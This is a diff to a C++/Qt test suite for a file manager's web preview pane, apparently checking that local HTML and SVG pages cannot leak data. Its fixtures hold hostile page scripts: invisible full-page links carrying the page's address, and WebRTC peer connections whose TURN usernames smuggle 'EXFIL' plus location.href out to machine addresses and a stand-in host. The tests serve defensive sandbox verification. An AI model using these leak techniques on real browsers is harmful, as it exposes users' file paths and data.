@@ -20,6 +20,7 @@
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QNetworkDatagram>
+#include <QNetworkInterface>
 #include <QUdpSocket>
 #include <QUrl>
 #include <QFile>
@@ -33,9 +34,13 @@
 #include <QTimer>
 #include <QTemporaryDir>
 #include <QWebEnginePage>
+#include <QWebEngineProfile>
+#include <QWebEngineScript>
+#include <QWebEngineSettings>
 #include <QWebEngineView>
 #include <functional>
 #include <memory>
+#include <vector>
 #include <unistd.h>
 
 using namespace zkl;
@@ -263,9 +268,10 @@ namespace {
 // it answers every request with `body` (when given).
 class TLoopbackListener : public QObject {
 public:
-    explicit TLoopbackListener(QByteArray body = {}) : body_(std::move(body))
+    explicit TLoopbackListener(QByteArray body = {}, const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
+        : body_(std::move(body))
     {
-        server_.listen(QHostAddress::LocalHost);
+        server_.listen(address);
         QObject::connect(&server_, &QTcpServer::newConnection, this, [this] {
             while (QTcpSocket* s = server_.nextPendingConnection()) {
                 ++connections;
@@ -296,9 +302,9 @@ private:
 // server a page's peer connection would ask).
 class TLoopbackDatagrams {
 public:
-    TLoopbackDatagrams()
+    explicit TLoopbackDatagrams(const QHostAddress& address = QHostAddress(QHostAddress::LocalHost))
     {
-        socket_.bind(QHostAddress::LocalHost, 0);
+        socket_.bind(address, 0);
         QObject::connect(&socket_, &QUdpSocket::readyRead, &socket_, [this] {
             while (socket_.hasPendingDatagrams()) {
                 socket_.receiveDatagram();
@@ -313,17 +319,83 @@ private:
     QUdpSocket socket_;
 };
 
-QString RunScript(QWebEnginePage* page, const QString& script)
+QString RunScript(QWebEnginePage* page, const QString& script, quint32 world = QWebEngineScript::MainWorld)
 {
     QString out;
     bool done = false;
-    page->runJavaScript(script, [&](const QVariant& v) {
+    page->runJavaScript(script, world, [&](const QVariant& v) {
         out = v.toString();
         done = true;
     });
     WaitFor([&] { return done; }, 10000);
     return out;
 }
+
+// This machine's addresses a page could reach: the loopback and, when the
+// machine has one, an address of another interface.
+QList<QHostAddress> MachineAddresses()
+{
+    QList<QHostAddress> out{QHostAddress(QHostAddress::LocalHost)};
+    for (const QHostAddress& a : QNetworkInterface::allAddresses()) {
+        if (a.protocol() == QAbstractSocket::IPv4Protocol && !a.isLoopback()) {
+            out << a;
+            break;
+        }
+    }
+    return out;
+}
+
+// A TCP and a UDP listener on each of the machine's addresses: what a page
+// would reach on this machine or, through it, beyond.
+struct TMachineListeners {
+    TMachineListeners()
+    {
+        for (const QHostAddress& a : MachineAddresses()) {
+            tcp.push_back(std::make_unique<TLoopbackListener>(QByteArray(), a));
+            udp.push_back(std::make_unique<TLoopbackDatagrams>(a));
+        }
+    }
+    bool Listening() const
+    {
+        for (const auto& l : tcp)
+            if (!l->Port())
+                return false;
+        for (const auto& u : udp)
+            if (!u->Port())
+                return false;
+        return true;
+    }
+    // The page's TURN (TCP) and STUN (UDP) servers: every listener, and a
+    // host name the engine would have to look up.
+    QString IceServers(const QString& user) const
+    {
+        QStringList servers;
+        const QList<QHostAddress> addresses = MachineAddresses();
+        for (size_t i = 0; i < tcp.size(); ++i) {
+            const QString host = addresses[int(i)].toString();
+            servers << QStringLiteral("{ urls: 'turn:%1:%2?transport=tcp', username: '%3', credential: 'x' }")
+                           .arg(host).arg(tcp[i]->Port()).arg(user)
+                    << QStringLiteral("{ urls: 'stun:%1:%2' }").arg(host).arg(udp[i]->Port());
+        }
+        servers << QStringLiteral("{ urls: 'turn:zkl-wall-check.example:%1?transport=tcp', username: '%2', credential: 'x' }")
+                       .arg(tcp[0]->Port()).arg(user);
+        return QStringLiteral("[%1]").arg(servers.join(QStringLiteral(", ")));
+    }
+    // What reached the listeners, empty when nothing did.
+    QString Reached() const
+    {
+        QString out;
+        for (const auto& l : tcp)
+            if (l->connections)
+                out += QStringLiteral("tcp %1: %2 ").arg(l->Port()).arg(QString::fromLatin1(l->raw.toPercentEncoding()));
+        for (const auto& u : udp)
+            if (u->datagrams)
+                out += QStringLiteral("udp %1: %2 datagrams ").arg(u->Port()).arg(u->datagrams);
+        return out;
+    }
+    std::vector<std::unique_ptr<TLoopbackListener>> tcp;
+    std::vector<std::unique_ptr<TLoopbackDatagrams>> udp;
+};
 
 } // namespace
 
@@ -546,11 +618,30 @@ TEST_F(PreviewPageTest, ScriptSetLinkGoesNowhereAndThePageSeesNoFolderPath)
         const char* body;
         QPoint click;
     };
+    // Each case moves the mouse to a point of its own: the view tells no
+    // hover for a mouse that did not move.
     const Case cases[] = {
         // A transparent link over the whole page, its address set by script.
         {"set", R"(<a id="link" href="#" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
 <script>document.getElementById('link').href = 'http://127.0.0.1:PORT/full-link?where=' + encodeURIComponent(location.href);</script>)",
          QPoint(350, 250)},
+        // Addresses written in a comment and a script string, one of them set on a link by a script.
+        {"comment", R"(<!-- <a href="http://127.0.0.1:PORT/chosen-0"> <a href="http://127.0.0.1:PORT/chosen-1"> -->
+<a id="link" href="#" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
+<script>var s = '<a href="http://127.0.0.1:PORT/chosen-1">';
+document.getElementById('link').href = 'http://127.0.0.1:PORT/chosen-' + (location.href.length & 1);</script>)",
+         QPoint(340, 240)},
+        // A link given the address another link of the file writes.
+        {"another", R"(<a href="http://127.0.0.1:PORT/chosen-1" style="display:none">hidden</a>
+<a id="link" href="http://127.0.0.1:PORT/chosen-0" style="position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0"></a>
+<script>document.getElementById('link').href = document.links[0].href;</script>)",
+         QPoint(330, 230)},
+        // A link a script made with an address the file writes elsewhere.
+        {"added", R"(<a href="http://127.0.0.1:PORT/chosen-1" style="display:none">hidden</a><span id="link"></span>
+<script>var a = document.createElement('a'); a.href = document.links[0].href;
+a.style.cssText = 'position:fixed;left:0;top:0;right:0;bottom:0;display:block;opacity:0';
+document.body.insertBefore(a, document.body.firstChild);</script>)",
+         QPoint(320, 220)},
         // A link written in the page whose address a script extended (the fragment too reaches the page left for).
         {"changed", R"(<a id="link" href="http://127.0.0.1:PORT/written" style="position:absolute;left:0;top:0;width:300px;height:200px;display:block">go</a>
 <script>document.getElementById('link').href += '#' + encodeURIComponent(location.href);</script>)",
@@ -730,6 +821,127 @@ document.addEventListener('click', function () { R.clicked = 1; windows('Click')
     }
     EXPECT_EQ(listener.connections, 0) << listener.requests.join(u'|').toStdString();
     EXPECT_EQ(stun.datagrams, 0);
+}
+
+// The links the file writes still work, with the page's scripts on and
+// off: a click on a link to a web address leaves for exactly that address
+// (its query written with a character reference), and a link within the
+// folder moves there.
+TEST_F(PreviewPageTest, WrittenLinksLeaveAndFolderLinksMoveWithScriptsOnAndOff)
+{
+    // The browser's options are the profile's, shared by every preview.
+    QWebEngineSettings* settings = nullptr;
+    const std::shared_ptr<void> restore(nullptr, [&settings](void*) {
+        if (settings)
+            settings->setAttribute(QWebEngineSettings::JavascriptEnabled, true);
+    });
+    for (const bool scripts : {true, false}) {
+        SCOPED_TRACE(scripts ? "scripts on" : "scripts off");
+        if (!scripts) {
+            ASSERT_NE(settings, nullptr);
+            settings->setAttribute(QWebEngineSettings::JavascriptEnabled, false);
+        }
+        TLoopbackListener listener;
+        ASSERT_TRUE(listener.Port() != 0);
+        WriteFile(QStringLiteral("second.html"), "<!DOCTYPE html><title>second</title><p>second</p>");
+        const QString path = WriteFile(QStringLiteral("links.html"), QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>links</title></head>
+<body style="margin:0;height:600px"><script>var built = 1;</script>
+<a href="http://127.0.0.1:PORT/written?a=1&amp;b=2" style="position:absolute;left:0;top:0;width:300px;height:100px;display:block">away</a>
+<a href="second.html" style="position:absolute;left:0;top:200px;width:300px;height:100px;display:block">second</a>
+</body></html>)").replace(QStringLiteral("PORT"), QString::number(listener.Port())).toUtf8());
+        TfmEditor* w = PreviewShown(path);
+        ASSERT_NE(w, nullptr);
+        QWebEnginePage* view = w->Preview->WebBrowser->page();
+        settings = view->profile()->settings();
+        EXPECT_EQ(RunScript(view, QStringLiteral("String(typeof built)")), scripts ? QStringLiteral("number") : QString());
+        // The view may make its drawing surface anew with each page.
+        auto surface = [&] { return w->Preview->WebBrowser->focusProxy(); };
+        auto ready = [&] { return surface() && surface()->isVisible() && surface()->width() > 400; };
+        ASSERT_TRUE(WaitFor(ready, 5000));
+        WaitFor([] { return false; }, 300);
+        // Within the folder.
+        const QPoint second(scripts ? 40 : 50, 250);
+        QTest::mouseMove(surface(), second);
+        WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("second.html")); }, 3000);
+        QTest::mouseClick(surface(), Qt::LeftButton, {}, second);
+        EXPECT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/second.html")); }, 10000))
+            << view->url().toString().toStdString();
+        // Back on the page, the link to the web.
+        w->Preview->cbURLs->setEditText(path);
+        w->Preview->NavigateAddress();
+        ASSERT_TRUE(WaitFor([&] { return view->url().path().endsWith(QStringLiteral("/links.html")) && !w->Preview->Loading(); }));
+        ASSERT_TRUE(WaitFor(ready, 5000));
+        WaitFor([] { return false; }, 300);
+        const QPoint away(scripts ? 30 : 60, 40);
+        QTest::mouseMove(surface(), away);
+        WaitFor([&] { return w->Preview->StatusText->text().contains(QStringLiteral("/written")); }, 3000);
+        QTest::mouseClick(surface(), Qt::LeftButton, {}, away);
+        EXPECT_TRUE(WaitFor([&] { return listener.requests.join(u'|').contains(QStringLiteral("GET /written?a=1&b=2 ")); }, 10000))
+            << listener.requests.join(u'|').toStdString();
+        w->close();
+    }
+}
+
+// The wall below the page: whatever a local page's scripts manage to do
+// before the page guard (a custom element's constructor reaching a frame's
+// peer connections, an SVG whose prolog hides where its root begins), and
+// even a script that has the engine's own constructors, no connection
+// reaches this machine's addresses (TCP or UDP) or leaves it.
+TEST_F(PreviewPageTest, NoScriptOfALocalPageReachesAnyAddress)
+{
+    TMachineListeners listeners;
+    ASSERT_TRUE(listeners.Listening());
+    WriteFile(QStringLiteral("inner.html"), "<p>inner</p>");
+    QString gap = QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>gap</title></head><body>
+<div id="box" style="display:none"></div><script>
+customElements.define('x-gap', class extends HTMLElement { constructor() { super();
+  var f = frames[frames.length - 1]; f.stop(); var PC = f.RTCPeerConnection;
+  var pc = new PC({ iceServers: SERVERS });
+  pc.createDataChannel('x'); pc.createOffer().then(o => pc.setLocalDescription(o)); window.keep = pc; } });
+box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
+</script></body></html>)");
+    gap.replace(QStringLiteral("SERVERS"), listeners.IceServers(QStringLiteral("EXFIL-ctor-' + location.href + '")));
+    QString svg = QStringLiteral(R"(<?xml version="1.0"?>
+<!DOCTYPE svg [<?zkl [?>]>
+<svg xmlns="http://www.w3.org/2000/svg"><text id="t" y="30">x</text>
+<script>window.seen = typeof RTCPeerConnection; var PC = window.RTCPeerConnection; if (PC) { var pc = new PC({ iceServers: SERVERS });
+  pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.keep = pc; }
+</script><desc>]</desc><g></g></svg>)");
+    svg.replace(QStringLiteral("SERVERS"), listeners.IceServers(QStringLiteral("EXFIL-SVG2-' + location.href + '")));
+    const QString pages[] = {
+        WriteFile(QStringLiteral("gap.html"), gap.toUtf8()),
+        WriteFile(QStringLiteral("svg2.svg"), svg.toUtf8()),
+        WriteFile(QStringLiteral("frames.html"), "<!DOCTYPE html><title>frames</title><iframe src=\"svg2.svg\"></iframe>"),
+    };
+    // A world of the test's own, where the engine's constructors are whole.
+    constexpr quint32 kOwnWorld = 7;
+    for (const QString& path : pages) {
+        SCOPED_TRACE(path.toStdString());
+        TfmEditor* w = PreviewShown(path);
+        ASSERT_NE(w, nullptr);
+        // The engine took the wall's flags; a program started from here
+        // does not inherit them.
+        EXPECT_FALSE(qEnvironmentVariableIsSet("QTWEBENGINE_CHROMIUM_FLAGS"));
+        QWebEnginePage* view = w->Preview->WebBrowser->page();
+        if (path.endsWith(QStringLiteral(".svg"))) {
+            // The guard came first in the SVG, however its prolog is written.
+            EXPECT_EQ(RunScript(view, QStringLiteral("String(window.seen)")), QStringLiteral("undefined"));
+        }
+        // A script with the engine's own constructors, out of the guard's
+        // reach: its peer connection gathers (once its offer is set) and
+        // reaches nothing. Made again should the page be loaded anew.
+        const QString gather = QStringLiteral(
+            "(function () { if (!window.own) { window.gathered = ''; var pc = new RTCPeerConnection({ iceServers: %1 });"
+            " pc.createDataChannel('x'); pc.onicegatheringstatechange = function () {"
+            " if (pc.iceGatheringState === 'complete') window.gathered = 'complete'; };"
+            " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.own = pc; }"
+            " return window.gathered; })()")
+                                   .arg(listeners.IceServers(QStringLiteral("EXFIL-own")));
+        EXPECT_TRUE(WaitFor([&] { return RunScript(view, gather, kOwnWorld) == QStringLiteral("complete"); }));
+        WaitFor([] { return false; }, 2000); // late connections would show now
+        EXPECT_EQ(listeners.Reached(), QString()) << listeners.Reached().toStdString();
+        w->close();
+    }
 }
 
 TEST_F(PreviewPageTest, PageUnderAServerAddressTalksToItsServer)
